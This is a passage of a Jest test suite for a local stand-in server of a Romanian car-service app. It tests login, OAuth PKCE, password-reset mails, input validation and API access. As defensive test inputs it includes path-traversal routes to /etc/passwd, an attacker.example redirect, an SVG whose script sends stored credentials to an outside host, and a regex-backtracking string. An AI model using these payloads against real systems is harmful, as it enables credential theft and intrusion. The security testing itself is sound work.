/** @jest-environment node */
import { spawn, type ChildProcess } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { createHash } from 'node:crypto';
import http from 'node:http';

import { zipSync } from 'fflate';

// The stand-in is plain ESM; running it as its own process keeps it exactly
// as `npm start` and the browser journeys run it.
const SERVER = path.join(__dirname, '..', 'server.mjs');
/**
 * Sent with sign-ups, sign-ins, code exchanges and renewals. The cases with 'someone-else' show
 * that the social flow refuses a client other than this one.
 */
const CLIENT_ID = 'velmo-local-client';
const JSON_HEADERS = { 'content-type': 'application/json' };


/**
 * What `call` resolves with, whatever the status. `json` is a method so that parsing happens on
 * demand: an HTML page or an empty 204 does not throw unless a test asks for its JSON.
 */
interface Answer {
  readonly status: number;
  readonly headers: http.IncomingHttpHeaders;
  readonly text: string;
  json(): unknown;
}

interface CallOptions {
  readonly method?: string;
  readonly headers?: Record<string, string>;
  readonly body?: string | Buffer;
}

// node:http rather than fetch: the test preset swaps the global fetch for the app's own.
function call(url: string, { method = 'GET', headers = {}, body }: CallOptions = {}): Promise<Answer> {
  // Resolves for 4xx, 5xx and 302 alike, since node:http neither rejects on a status nor follows
  // redirects; `login` needs the latter to read `location`. A broken connection rejects, which the
  // cases for dropped requests rely on.
  return new Promise((resolve, reject) => {
    const req = http.request(url, { method, headers }, (res) => {
      const chunks: Buffer[] = [];
      res.on('data', (c: Buffer) => chunks.push(c));
      res.on('end', () => {
        // The chunks are joined before decoding, because a multi-byte character, such as the 'ă'
        // in the verification page, can be split between two chunks.
        const text = Buffer.concat(chunks).toString('utf8');
        resolve({ status: res.statusCode ?? 0, headers: res.headers, text, json: () => JSON.parse(text) as unknown });
      });
      res.on('error', reject);
    });
    req.on('error', reject);
    req.end(body);
  });
}

const postJson = (url: string, body: unknown): Promise<Answer> =>
  call(url, { method: 'POST', headers: JSON_HEADERS, body: JSON.stringify(body) });

/**
 * These three are assigned in beforeAll and shared by all the tests. Helpers such as `callbackUri`
 * therefore build their URL when called; a constant made while the suites are collected would lack
 * the server's address.
 */
let child: ChildProcess;
let base = '';
let webRoot = '';

/**
 * Resolves when the server prints its address and rejects if the process exits first. Port 0 lets
 * the system choose a free port, so the output is the only place to learn the real one, and a
 * second server can run beside the first.
 */
function startStandIn(args: string[]): Promise<{ proc: ChildProcess; url: string }> {
  return new Promise((resolve, reject) => {
    // `process.execPath` is the Node binary that runs the tests. Of the child's streams, stdout is
    // piped because the address is read from it, and stderr is inherited so that errors of the
    // server appear in the test output.
    const proc = spawn(process.execPath, [SERVER, '--port', '0', '--quiet', ...args], { stdio: ['ignore', 'pipe', 'inherit'] });
    let out = '';
    proc.stdout?.on('data', (chunk: Buffer) => {
      // Output arrives in chunks that need not match lines, so the text is gathered and searched
      // again from the start with each chunk.
      out += chunk.toString();
      const m = /listening on (http:\/\/127\.0\.0\.1:\d+)/.exec(out);
      if (m) resolve({ proc, url: m[1] });
    });
    // A failed start gives an error with the exit code at once and does not leave the hook waiting
    // for its timeout. After a successful start the promise is settled, so the exit that `kill`
    // causes later has no effect here.
    proc.once('exit', (code) => reject(new Error(`stand-in exited with ${code}`)));
  });
}

beforeAll(async () => {
  // A fresh temporary directory serves as the web build: a page recognisable by its title and one
  // script under `_expo`. Both are written before the server is started with this directory.
  webRoot = fs.mkdtempSync(path.join(os.tmpdir(), 'velmo-web-'));
  fs.writeFileSync(path.join(webRoot, 'index.html'), '<!doctype html><title>Velmo</title>');
  fs.mkdirSync(path.join(webRoot, '_expo'));
  fs.writeFileSync(path.join(webRoot, '_expo', 'app.js'), 'console.log(1)');
  // `--test` is needed for the `/__admin` calls that nearly all the suites use; the last fault
  // case shows that the fault switch answers 404 without it.
  const started = await startStandIn(['--test', '--web', webRoot]);
  child = started.proc;
  base = started.url;
});

afterAll(() => {
  // `child` stays undefined when the start failed, and the optional call keeps the clean-up from
  // throwing and hiding the first error.
  child?.kill();
  fs.rmSync(webRoot, { recursive: true, force: true });
});

beforeEach(async () => {
  // One server process serves the whole run, so accounts, tickets, switches and unused faults
  // would pass from one test to the next. Resetting before each test, and not after it, also
  // covers a run whose previous test stopped half-way.
  await call(`${base}/__admin/reset`, { method: 'POST' });
});

function signIn(username = 'demo@velmo.ro', password = 'Velmo2026!'): Promise<Answer> {
  return postJson(`${base}/auth/oauth/token`, {
    grant_type: 'http://auth0.com/oauth/grant-type/password-realm',
    realm: 'Username-Password-Authentication',
    username,
    password,
    client_id: CLIENT_ID,
    audience: 'https://api.velmo.local/',
    scope: 'openid profile email offline_access',
  });
}

/**
 * Signs in anew on each call. The status is not checked: if the sign-in were refused, the token
 * would be undefined, `api` would leave out the header, and the test would see a 401 from its
 * first operation.
 */
async function demoToken(): Promise<string> {
  return ((await signIn()).json() as { access_token: string }).access_token;
}

function api(p: string, token: string | null, options: CallOptions = {}): Promise<Answer> {
  // A copy, so that the caller's object is not changed. The token is written after the copy and
  // replaces an `authorization` among the options, and in the last line `headers` follows
  // `...options` because the later key wins.
  const headers: Record<string, string> = { ...options.headers };
  if (token) headers.authorization = `Bearer ${token}`;
  return call(`${base}/api${p}`, { ...options, headers });
}

/**
 * Covers POST only; tests that need PATCH or PUT pass the method and the JSON headers to `api`
 * themselves.
 */
function apiJson(p: string, token: string, body: unknown): Promise<Answer> {
  return api(p, token, { method: 'POST', headers: JSON_HEADERS, body: JSON.stringify(body) });
}

describe('health and the web build', () => {
  it('answers the health check', async () => {
    const r = await call(`${base}/health`);
    expect(r.status).toBe(200);
    expect(r.json()).toEqual({ status: 'ok' });
  });

  it('serves files with their content type and falls back to index.html for client routes', async () => {
    const js = await call(`${base}/_expo/app.js`);
    expect(js.headers['content-type']).toMatch(/^text\/javascript/);
    // The temporary web root holds only `index.html` and `_expo/app.js`, so apart from `/` these
    // paths match no file. Status 200 with the known title shows that the page itself is served,
    // not an error page or some other file.
    for (const route of ['/', '/dashboard/cars/123', '/../../etc/passwd', '/%2e%2e/%2e%2e/etc/passwd']) {
      const r = await call(`${base}${route}`);
      expect(r.status).toBe(200);
      expect(r.headers['content-type']).toMatch(/^text\/html/);
      expect(r.text).toContain('<title>Velmo</title>');
    }
  });
});

describe('identity provider', () => {
  // The first two rows differ only in `error_description`, which is why the text is compared as
  // well as the status. The third account uses the default password of `signIn` and fails on
  // verification, with 401 in place of 403.
  it.each([
    ['nobody@velmo.ro', 'Velmo2026!', 403, 'User does not exist.'],
    ['demo@velmo.ro', 'wrong', 403, 'Wrong email or password.'],
    ['neverificat@velmo.ro', 'Velmo2026!', 401, 'Please verify your email before logging in.'],
  ])('refuses %s with the provider error text', async (user, pw, status, description) => {
    const r = await signIn(user, pw);
    expect(r.status).toBe(status);
    expect((r.json() as { error_description: string }).error_description).toBe(description);
  });

  it('signs up, needs verification, then signs in and renews the token', async () => {
    // Called twice on purpose: the first answer shows the account unverified, the second that an
    // address can be registered once.
    const signup = () =>
      postJson(`${base}/auth/dbconnections/signup`, {
        client_id: CLIENT_ID,
        connection: 'Username-Password-Authentication',
        email: 'ana@example.ro',
        password: 'Parola2026!',
      });
    expect((await signup()).json()).toMatchObject({ email: 'ana@example.ro', email_verified: false });
    expect(((await signup()).json() as { code: string }).code).toBe('invalid_signup');

    expect((await signIn('ana@example.ro', 'Parola2026!')).status).toBe(401);
    // This call stands in for opening the mailed link, which a later suite covers. It changes the
    // account on the server, so the sign-in on the next line, with the same password as before,
    // succeeds.
    await postJson(`${base}/auth/test/verify-email`, { email: 'ana@example.ro' });
    const tokens = (await signIn('ana@example.ro', 'Parola2026!')).json() as { access_token: string; refresh_token: string };

    const info = await call(`${base}/auth/userinfo`, { headers: { authorization: `Bearer ${tokens.access_token}` } });
    expect(info.json()).toMatchObject({ email: 'ana@example.ro', email_verified: true });
    // A new account has no profile yet.
    expect((await api('/user', tokens.access_token)).status).toBe(404);

    const renewed = await postJson(`${base}/auth/oauth/token`, {
      grant_type: 'refresh_token',
      refresh_token: tokens.refresh_token,
      client_id: CLIENT_ID,
    });
    const fresh = renewed.json() as { access_token: string };
    expect(fresh.access_token).not.toBe(tokens.access_token);
    expect((await api('/user', fresh.access_token)).status).toBe(404);
  });
});

describe('identity provider mails (test outbox)', () => {
  const PASSWORD = 'Parola2026!';
  const signUp = (email: string) =>
    postJson(`${base}/auth/dbconnections/signup`, { client_id: CLIENT_ID, connection: 'Username-Password-Authentication', email, password: PASSWORD });

  interface Mail {
    readonly to: string;
    readonly kind: string;
    readonly link: string;
    readonly text: string;
  }

  // `to` is optional: with it the server is asked for the mails to one address, without it for the
  // entire outbox. The cast checks nothing at run time, so the tests have to compare the fields
  // they depend on.
  const outbox = async (to?: string) =>
    ((await call(`${base}/__admin/outbox${to ? `?to=${encodeURIComponent(to)}` : ''}`)).json() as { mails: Mail[] }).mails;

  it('mails a one-use verification link, and keeps the password out of the mail and the request log', async () => {
    await signUp('Ana@Example.ro');
    const [mail] = await outbox('ana@example.ro');
    expect(mail).toMatchObject({ to: 'ana@example.ro', kind: 'verification' });
    expect(mail?.text).toContain(mail?.link);
    // The sign-in is tried before and after the link is opened, 401 and then 200, so the change
    // can be put down to the link alone.
    expect((await signIn('ana@example.ro', PASSWORD)).status).toBe(401);
    const opened = await call(mail?.link ?? '');
    expect([opened.status, opened.text.includes('a fost verificată')]).toEqual([200, true]);
    expect((await signIn('ana@example.ro', PASSWORD)).status).toBe(200);
    // The link has been used, so a second opening finds nothing. This comes after the successful
    // sign-in, which shows that the first opening had its effect.
    expect((await call(mail?.link ?? '')).status).toBe(404);
    // Taken at the end, after the password has travelled in one sign-up and two sign-ins. The
    // outbox is included because the mail is made from the same sign-up request.
    const everything = (await call(`${base}/__admin/requests`)).text + JSON.stringify(await outbox());
    expect(everything).not.toContain(PASSWORD);
  });

  it('starts new sign-ups verified, without a mail, while the switch is on', async () => {
    // The server echoes the new setting. The switch lasts beyond one sign-up, so the reset before
    // each test matters: left on, it would let the unverified sign-ins of other tests through.
    expect((await postJson(`${base}/__admin/sign-ups`, { startVerified: true })).json()).toEqual({ startVerified: true });
    expect((await signUp('ion@example.ro')).json()).toMatchObject({ email_verified: true });
    expect(await outbox()).toEqual([]);
    expect((await signIn('ion@example.ro', PASSWORD)).status).toBe(200);
    // The text 'yes' has to be refused and not counted as true, so that a mistyped setting in a
    // test shows up at once.
    expect((await postJson(`${base}/__admin/sign-ups`, { startVerified: 'yes' })).status).toBe(400);
  });

  it('mails a reset link to a password account only, whose page sets a new password once', async () => {
    for (const email of ['demo@velmo.ro', 'nimeni@velmo.ro', 'maria.ionescu@gmail.com']) {
      const answer = await postJson(`${base}/auth/dbconnections/change_password`, { client_id: CLIENT_ID, connection: 'Username-Password-Authentication', email });
      expect(answer.status).toBe(200);
    }
    const mails = await outbox();
    // Three requests and one mail: the unknown address and the account that signs in with Google
    // are left out. toEqual on the full list would also catch an extra mail to either of them.
    expect(mails.map((m) => [m.to, m.kind])).toEqual([['demo@velmo.ro', 'passwordReset']]);
    const ticket = new URL(mails[0]?.link ?? '').searchParams.get('ticket') ?? '';
    expect((await call(mails[0]?.link ?? '')).text).toContain('name="password"');
    // Sends the form as a browser would, with the ticket taken from the mailed link. Three calls
    // follow one after another: a refused password (400) leaves the ticket valid, an accepted one
    // (200) spends it, and a further one gets 404.
    const post = (password: string) =>
      call(`${base}/auth/reset-password`, {
        method: 'POST',
        headers: { 'content-type': 'application/x-www-form-urlencoded' },
        body: new URLSearchParams({ ticket, password }).toString(),
      });
    expect((await post('slaba')).status).toBe(400);
    expect((await post('Noua2026!')).status).toBe(200);
    expect((await post('Alta2026!')).status).toBe(404);
    expect((await signIn('demo@velmo.ro', 'Noua2026!')).status).toBe(200);
  });
});

describe('social login (authorization code with PKCE)', () => {
  const VERIFIER = 'k3Jv9QmZ2xW8pL5sT1yN6bR4cF7hD0gA-uE_oI.tY~Wq';
  // The server receives this digest at the start of the login and the plain verifier only at the
  // exchange, where it can hash the verifier and compare. base64url leaves out `+`, `/` and `=`,
  // as S256 requires.
  const CHALLENGE = createHash('sha256').update(VERIFIER).digest('base64url');
  const callbackUri = () => `${base}/sign-in-callback.html`;

  // Builds a valid request in which a test can change or remove single parameters. Spreading the
  // overrides last lets them win; `{ state: null }` removes the state, while `{ connection:
  // 'facebook' }` replaces the connection.
  function authorizeUrl(overrides: Record<string, string | null> = {}): string {
    const params: Record<string, string | null> = {
      response_type: 'code',
      client_id: CLIENT_ID,
      redirect_uri: callbackUri(),
      scope: 'openid profile email offline_access',
      audience: 'https://api.velmo.local/',
      connection: 'google-oauth2',
      state: 'st-42',
      code_challenge: CHALLENGE,
      code_challenge_method: 'S256',
      ...overrides,
    };
    const query = new URLSearchParams(Object.entries(params).filter((e): e is [string, string] => e[1] !== null));
    return `${base}/auth/authorize?${query.toString()}`;
  }

  /** Opens the login page and submits its form; answers the callback address it redirects to. */
  async function login(choice: { account: string } | { cancel: '1' }, overrides: Record<string, string | null> = {}): Promise<URL> {
    const page = await call(authorizeUrl(overrides));
    // Requires the login page, so `login` suits only requests the server accepts. The cases with a
    // bad client, redirect or challenge call `authorizeUrl` directly.
    expect(page.status).toBe(200);
    const id = /name="authorization" value="([^"]+)"/.exec(page.text)?.[1] ?? '';
    // `choice` is spread into the form, so the same helper either picks an account or cancels.
    // Both outcomes are redirects to the callback, and the caller reads `code` or `error` from the
    // returned URL.
    const decision = await call(`${base}/auth/authorize/decision`, {
      method: 'POST',
      headers: { 'content-type': 'application/x-www-form-urlencoded' },
      body: new URLSearchParams({ authorization: id, ...choice }).toString(),
    });
    expect(decision.status).toBe(302);
    return new URL(String(decision.headers.location));
  }

  // Correct by default, with the verifier and the redirect address that belong to `authorizeUrl`.
  // An override spoils one of them, so a refusal can be traced to that value.
  const exchange = (code: string, overrides: Record<string, string> = {}) =>
    postJson(`${base}/auth/oauth/token`, {
      grant_type: 'authorization_code',
      client_id: CLIENT_ID,
      code,
      code_verifier: VERIFIER,
      redirect_uri: callbackUri(),
      ...overrides,
    });

  it.each([
    ['google-oauth2', 'google-oauth2|104839217465530021987', 'maria.ionescu@gmail.com', 200],
    ['SignInWithApple', 'apple|001842.7c1e9a0b5d3f4e62a8b1.1207', 'radu.marin@icloud.com', 404],
  ])('signs in the seeded %s account %s (%s); GET /user answers %i', async (connection, account, email, profileStatus) => {
    const back = await login({ account }, { connection });
    // Origin and path are compared without the query, which by now carries the code and the state.
    expect(back.origin + back.pathname).toBe(callbackUri());
    expect(back.searchParams.get('state')).toBe('st-42');
    const tokens = await exchange(back.searchParams.get('code') ?? '');
    expect(tokens.status).toBe(200);
    const { access_token: access, refresh_token: refresh } = tokens.json() as { access_token: string; refresh_token?: string };
    // The request asked for `offline_access`, the scope under which a refresh token is handed out,
    // so it has to be present.
    expect(refresh).toEqual(expect.any(String));
    const info = await call(`${base}/auth/userinfo`, { headers: { authorization: `Bearer ${access}` } });
    expect(info.json()).toMatchObject({ email, email_verified: true });
    expect((await api('/user', access)).status).toBe(profileStatus);
  });

  it.each([
    ['another verifier', { code_verifier: 'x'.repeat(43) }],
    ['another redirect', { redirect_uri: `${base}/elsewhere` }],
    ['another client', { client_id: 'someone-else' }],
  ])('refuses the code with %s', async (_case, overrides) => {
    const back = await login({ account: 'google-oauth2|104839217465530021987' });
    // Either status counts as a refusal, because the cases mix a wrong client with a code that
    // does not fit. For the wrong verifier the next test pins down 403.
    expect([401, 403]).toContain((await exchange(back.searchParams.get('code') ?? '', overrides)).status);
  });

  it('takes a code once, even after a refused exchange', async () => {
    const first = (await login({ account: 'google-oauth2|104839217465530021987' })).searchParams.get('code') ?? '';
    expect((await exchange(first)).status).toBe(200);
    expect((await exchange(first)).status).toBe(403);
    // A second login is needed because the first code is spent. Here the wrong verifier comes
    // first, and the correct exchange after it still gets 403: a code dies with its first use,
    // successful or not.
    const second = (await login({ account: 'google-oauth2|104839217465530021987' })).searchParams.get('code') ?? '';
    expect((await exchange(second, { code_verifier: 'x'.repeat(43) })).status).toBe(403);
    expect((await exchange(second)).status).toBe(403);
  });

  it('cancels with access_denied and the state', async () => {
    const back = await login({ cancel: '1' }, { connection: 'SignInWithApple' });
    // The state has to come back even on a cancel, so that the app can match the answer to its
    // request. The exact comparison would fail if a code were sent too.
    expect(Object.fromEntries(back.searchParams)).toEqual({
      error: 'access_denied',
      error_description: 'User cancelled the login',
      state: 'st-42',
    });
  });

  it.each([
    ['another origin', { redirect_uri: 'https://attacker.example/cb' }],
    ['an unknown client', { client_id: 'someone-else' }],
  ])('shows an error page and redirects nowhere for %s', async (_case, overrides) => {
    // The client and the redirect address are judged before anything else can be reported, because
    // an error sent to an unaccepted address would carry the user there. Hence status 400 and no
    // `location`.
    const page = await call(authorizeUrl(overrides));
    expect(page.status).toBe(400);
    expect(page.headers.location).toBeUndefined();
  });

  it.each([
    ['a plain challenge', { code_challenge_method: 'plain' }],
    ['no challenge', { code_challenge: null }],
    ['no state', { state: null }],
    ['an unknown connection', { connection: 'facebook' }],
  ])('answers %s with invalid_request at the callback', async (_case, overrides) => {
    const answer = await call(authorizeUrl(overrides));
    expect(answer.status).toBe(302);
    // Client and redirect address are valid in these four cases, so the error may travel to the
    // callback. Only the error code is compared, not the state, which one of the cases leaves out.
    expect(new URL(String(answer.headers.location)).searchParams.get('error')).toBe('invalid_request');
  });

  it('answers one login with the linked-accounts error when switched on, then signs in again', async () => {
    await call(`${base}/__admin/linked-accounts`, { method: 'POST' });
    // The switch changes the outcome of a login whose form is submitted as usual: the callback
    // gets an error in place of a code. The second login shows that it applied once.
    const linked = await login({ account: 'google-oauth2|104839217465530021987' });
    expect(linked.searchParams.get('error_description')).toContain('Accounts were linked');
    const again = await login({ account: 'google-oauth2|104839217465530021987' });
    expect(again.searchParams.get('code')).toEqual(expect.any(String));
  });

  it('does not let a social account sign in with a password', async () => {
    // A social account has no password to compare. If the missing value were turned into text it
    // would read 'undefined', and this sign-in would succeed.
    expect((await signIn('maria.ionescu@gmail.com', 'undefined')).status).toBe(403);
  });
});

describe('the sign-up e-mail check', () => {
  const signUp = (email: string) =>
    postJson(`${base}/auth/dbconnections/signup`, {
      client_id: CLIENT_ID,
      connection: 'Username-Password-Authentication',
      email,
      password: 'Parola2026!',
    });

  // Each refused address breaks one rule. The long one counts 250 + 11 = 261 characters against
  // the limit of 254.
  it.each([
    ['a plain address', 'ana.pop@example.ro', 200],
    ['no dot in the domain', 'ana@example', 400],
    ['a blank', 'ana pop@example.ro', 400],
    ['nothing before "@"', '@example.ro', 400],
    ['two "@"', 'ana@@example.ro', 400],
    ['more than 254 characters', `${'a'.repeat(250)}@example.ro`, 400],
  ])('%s is answered as such', async (_name, email, status) => {
    expect((await signUp(email)).status).toBe(status);
  });

  it('refuses an 80 KB address at once and answers others meanwhile', async () => {
    // Dots for a pattern to try, and a stop at the end that it would try them all against.
    const address = `a@${'a.'.repeat(40_000)}@`;
    // Sent together, so the health check has to be answered although the large sign-up is in
    // progress. Node runs JavaScript on one thread, and a pattern that kept backtracking over the
    // 40,000 dots would stall both answers.
    const [refused, health] = await Promise.all([signUp(address), call(`${base}/health`)]);
    expect(refused.status).toBe(413);
    expect(health.status).toBe(200);
  });
});

describe('protected operations', () => {
  // A null token makes `api` leave out the header, while the second row sends a header with a
  // value the server did not issue. Both have to end in the same error shape.
  it.each([
    ['no token', null],
    ['an unknown token', 'not-a-token'],
  ])('answers 401 with a ModelError for %s', async (_label, token) => {
    const r = await api('/user', token);
    expect(r.status).toBe(401);
    expect(r.json()).toMatchObject({ code: 401, key: 'unauthorized', message: expect.any(String), requestID: expect.any(String) });
  });

  it('gives the demo user their profile and vehicles', async () => {
    const token = await demoToken();
    const profile = (await api('/user', token)).json() as { user: { emailAddress: string }; billingProfiles: unknown[] };
    expect(profile.user.emailAddress).toBe('demo@velmo.ro');
    expect(profile.billingProfiles).toHaveLength(2);
    // The list parameter is repeated, once for each status, which is the form the server takes; a
    // comma-joined list is refused with 400.
    const cars = (await api('/cars?contractStatus=ACTIVE&contractStatus=INACTIVE', token)).json() as {
      contracts: { status: string }[];
    }[];
    expect(cars).toHaveLength(4);
    // Expired contracts are left out because that status was not asked for. The vehicles
    // themselves remain, four of them.
    expect(cars.flatMap((c) => c.contracts.map((k) => k.status))).not.toContain('EXPIRED');
  });

  it.each([
    ['a new request nobody took up', 'tkt_ac_1002', 204],
    ['a new request without any action yet', 'tkt_tr_1003', 204],
    ['an open ticket', 'tkt_rn_1005', 409],
    ['a closed ticket', 'tkt_rs_0934', 409],
  ])('cancels %s (%s) with %i', async (_label, id, status) => {
    const token = await demoToken();
    expect((await api(`/assistance/tickets/${id}`, token, { method: 'DELETE' })).status).toBe(status);
    const left = (await api('/assistance/tickets?provider=Velmo&statuses=NEW&statuses=OPEN&statuses=CLOSED', token)).json() as { id: string }[];
    // One expression covers both outcomes: after 204 the ticket has to be gone, after 409 it has
    // to be there still. Three statuses are listed so that a refused ticket is found whether it is
    // new, open or closed.
    expect(left.some((t) => t.id === id)).toBe(status !== 204);
  });

  // A plain object lookup for `constructor` or `__proto__` finds a value inherited from
  // Object.prototype, not undefined. The answer has to be an empty list with 200, as for any place
  // the data does not hold.
  it.each([
    ['counties?country=constructor', { counties: [] }],
    ['counties?country=__proto__', { counties: [] }],
    ['cities?country=constructor&county=name', { cities: [] }],
    ['cities?country=__proto__&county=hasOwnProperty', { cities: [] }],
    ['cities?country=Romania&county=constructor', { cities: [] }],
  ])('answers %s as an unknown place, not one the object inherits', async (query, expected) => {
    const r = await api(`/settings/provider/velmo/${query}`, await demoToken());
    expect(r.status).toBe(200);
    expect(r.json()).toMatchObject(expected);
  });

  it('serves an uploaded SVG inert: its type never guessed, as a page sandboxed without script', async () => {
    const car = { make: 'Dacia', model: 'Duster', year: '2020', vin: 'UU1DJF00X61234568', registration: 'IS 12 ABC', weight: '1300', fuelType: 'Diesel', vehicleType: 'PASSENGER_CAR', odometer: 51000 };
    const svg = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/"+sessionStorage.velmo_credentials)</script></svg>';
    // The multipart body is written by hand: each part starts with `--XyZ`, an empty line ends its
    // headers, and `--XyZ--` closes the body. The separators have to be CRLF, and the boundary has
    // to equal the one in the header.
    const created = await api('/cars', await demoToken(), {
      method: 'POST',
      headers: { 'content-type': 'multipart/form-data; boundary=XyZ' },
      body:
        `--XyZ\r\nContent-Disposition: form-data; name="car"\r\nContent-Type: application/json\r\n\r\n${JSON.stringify(car)}\r\n` +
        `--XyZ\r\nContent-Disposition: form-data; name="picture"; filename="masina.svg"\r\nContent-Type: image/svg+xml\r\n\r\n${svg}\r\n--XyZ--\r\n`,
    });
    expect(created.status).toBe(200);
    // The picture is fetched without a token, by the URL in the answer, as an image element or a
    // new tab would do it.
    const picture = await call((created.json() as { car: { picture: string } }).car.picture);
    expect(picture.status).toBe(200);
    expect(picture.headers['x-content-type-options']).toBe('nosniff');
    // Opened as a page, an SVG can run the script it contains. A `sandbox` directive without
    // permissions blocks scripts and takes the page out of the site's origin, so `sessionStorage`
    // is out of its reach; nosniff keeps the browser to the declared type.
    expect(picture.headers['content-security-policy']).toMatch(/^sandbox;.*default-src 'none'/);
  });

  it('refuses comma-joined list queries', async () => {
    expect((await api('/assistance/tickets?provider=Velmo&statuses=NEW,OPEN', await demoToken())).status).toBe(400);
  });
});

describe('request bodies that break the contract', () => {
  // The valid base for the cases below: each spreads it and changes one thing. The coordinates are
  // text in the request although the answer gives numbers, so '46.5' comes back as 46.5 and '23.0'
  // as 23.
  const roadside = {
    carID: 'car_5b1e8a20',
    incidentDetails: { latitude: '46.5', longitude: '23.0', incidentType: 'TYRE_ISSUES', ticketInputKind: 'ROADSIDE_ASSISTANCE' },
    provider: 'Velmo',
  };

  it('accepts a well-formed roadside request and answers the new ticket', async () => {
    const r = await apiJson('/assistance/tickets/roadside', await demoToken(), roadside);
    expect(r.status).toBe(200);
    expect(r.json()).toMatchObject({ kind: 'ROADSIDE_ASSISTANCE', status: 'NEW', details: { latitude: 46.5, longitude: 23 } });
  });

  it.each([
    ['coordinates as numbers', { ...roadside, incidentDetails: { ...roadside.incidentDetails, latitude: 46.5 } }, 'incidentDetails.latitude'],
    ['a missing provider', { carID: roadside.carID, incidentDetails: roadside.incidentDetails }, 'provider'],
    ['an unknown incident type', { ...roadside, incidentDetails: { ...roadside.incidentDetails, incidentType: 'TIRE_ISSUES' } }, 'incidentType'],
    ['a misspelt key', { ...roadside, carId: 'x' }, 'carId'],
  ])('answers 400 with a ModelError for %s', async (_label, body, mentioned) => {
    const r = await apiJson('/assistance/tickets/roadside', await demoToken(), body);
    expect(r.status).toBe(400);
    const error = r.json() as { code: number; message: string; timestamp: string };
    expect(error.code).toBe(400);
    // The message has to name the field at fault, so a request refused for some other reason does
    // not pass this test by accident.
    expect(error.message).toContain(mentioned);
    expect(Date.parse(error.timestamp)).not.toBeNaN();
  });

  it('refuses a company sent as null where the key must be left out', async () => {
    const address = { country: 'Romania', county: 'Cluj', city: 'Cluj-Napoca', zipCode: '400001', address: 'Str. X 1', addressType: 1 };
    const token = await demoToken();
    // The same address is sent twice, first with `company: null` and then without the key. Only
    // the second is accepted, which shows that the address is not the cause of the 400.
    expect((await apiJson('/user/billingProfiles', token, { address, company: null })).status).toBe(400);
    expect((await apiJson('/user/billingProfiles', token, { address })).status).toBe(201);
  });

  // Names have to match the server's list exactly: 'cluj' in lower case is not a county, and
  // Brașov is a city, but not one of Cluj.
  it.each([
    ['a city of another county', { county: 'Cluj', city: 'Brașov' }, 'address.city'],
    ['a county spelled otherwise', { county: 'cluj', city: 'Cluj-Napoca' }, 'address.county'],
  ])('refuses a billing address with %s, on create and on change', async (_label, place, mentioned) => {
    const address = { country: 'Romania', ...place, zipCode: '400001', address: 'Str. X 1', addressType: 1 };
    const token = await demoToken();
    const created = await apiJson('/user/billingProfiles', token, { address });
    expect([created.status, (created.json() as { key: string; message: string }).key]).toEqual([400, 'invalid_address']);
    expect((created.json() as { message: string }).message).toContain(mentioned);
    // The address check has to hold on PATCH too; otherwise a profile created with a valid address
    // could be changed to one that creation refuses.
    const changed = await api('/user/billingProfiles/bil_3c81f0a2', token, { method: 'PATCH', headers: JSON_HEADERS, body: JSON.stringify({ address }) });
    expect(changed.status).toBe(400);

    // A third way in: the first profile is made with the user itself. It needs an account that can
    // sign in but has no profile yet, which the 404 further down confirms.
    const newUser = ((await signIn('nou@velmo.ro')).json() as { access_token: string }).access_token;
    const user = { firstName: 'Ana', lastName: 'Pop', emailAddress: 'nou@velmo.ro', phoneNumber: '0722' };
    // Builds one JSON part with its own content type and closing CRLF, so that parts can be put
    // one after another. The final boundary is added by `post`.
    const part = (name: string, value: unknown) =>
      `--XyZ\r\nContent-Disposition: form-data; name="${name}"\r\nContent-Type: application/json\r\n\r\n${JSON.stringify(value)}\r\n`;
    const post = (billing: unknown) =>
      api('/user', newUser, {
        method: 'POST',
        headers: { 'content-type': 'multipart/form-data; boundary=XyZ' },
        body: `${part('user', user)}${part('billingDetails', billing)}--XyZ--\r\n`,
      });
    expect((await post({ address })).status).toBe(400);
    // A refused address has to leave no half-made user behind. The same account can then try
    // again, and the last post succeeds with Turda in Cluj.
    expect((await api('/user', newUser)).status).toBe(404);
    expect((await post({ address: { ...address, county: 'Cluj', city: 'Turda' } })).status).toBe(200);
  });

  it('needs the JSON content type on the multipart JSON part', async () => {
    const car = { make: 'Dacia', model: 'Duster', year: '2020', vin: 'UU1DJF00X61234567', registration: 'IS 11 ABC', weight: '1300', fuelType: 'Diesel', vehicleType: 'PASSENGER_CAR', odometer: 51000 };
    const token = await demoToken();
    // `partHeaders` sits just before the empty line that ends the part's headers, so a header
    // passed in needs its own CRLF. With an empty argument the part has no content type and the
    // answer is 415.
    const send = (partHeaders: string) =>
      api('/cars', token, {
        method: 'POST',
        headers: { 'content-type': 'multipart/form-data; boundary=XyZ' },
        body: `--XyZ\r\nContent-Disposition: form-data; name="car"\r\n${partHeaders}\r\n${JSON.stringify(car)}\r\n--XyZ--\r\n`,
      });
    expect((await send('')).status).toBe(415);
    const ok = await send('Content-Type: application/json; charset=utf-8\r\n');
    expect(ok.status).toBe(200);
    // The odometer is sent as the number 51000 and answered as the text '51000'.
    expect(ok.json()).toMatchObject({ car: { registration: 'IS 11 ABC', odometer: '51000' }, contracts: [] });
  });
});

describe('dongles', () => {
  // At the start of each test the Golf holds the serial VLMD-2K4-88031 and the Tucson can take
  // one. The 409 below and the test that frees the serial both depend on this seed.
  const TUCSON = 'car_7c2e51d8';
  const GOLF = 'car_a9c3d714';
  const link = (token: string, carId: string, reference: string) =>
    api(`/cars/${carId}/connectedcar`, token, { method: 'PATCH', headers: JSON_HEADERS, body: JSON.stringify({ reference }) });
  // The provider goes in the query here, while `link` sends its serial in a JSON body.
  const disconnect = (token: string, carId: string) => api(`/cars/${carId}/connectedcar?provider=Velmo`, token, { method: 'DELETE' });

  // The serial in the last row differs from its stored form by outer blanks and lower case, and
  // has to be accepted. The 409 keeps one dongle from being linked to two vehicles.
  it.each([
    ['an unknown serial', 'VLMD-0000-00000', 404],
    ['the serial of another vehicle', 'VLMD-2K4-88031', 409],
    ['a free serial, however it is spaced and cased', '  vlmd-3k7-10442 ', 204],
  ])('answers %s with %i', async (_label, reference, status) => {
    expect((await link(await demoToken(), TUCSON, reference)).status).toBe(status);
  });

  it('keeps a linked dongle without data until the test call delivers it', async () => {
    const token = await demoToken();
    await link(token, TUCSON, 'VLMD-3K7-10443');
    const linked = (await api(`/cars/${TUCSON}`, token)).json() as { car: { connectedCarReference: string }; connectedCar: unknown };
    // Linking sets the reference at once, but the data stays null until the device reports. The
    // device is then known but not connected, and the location is 204, not an error.
    expect([linked.car.connectedCarReference, linked.connectedCar]).toEqual(['VLMD-3K7-10443', null]);
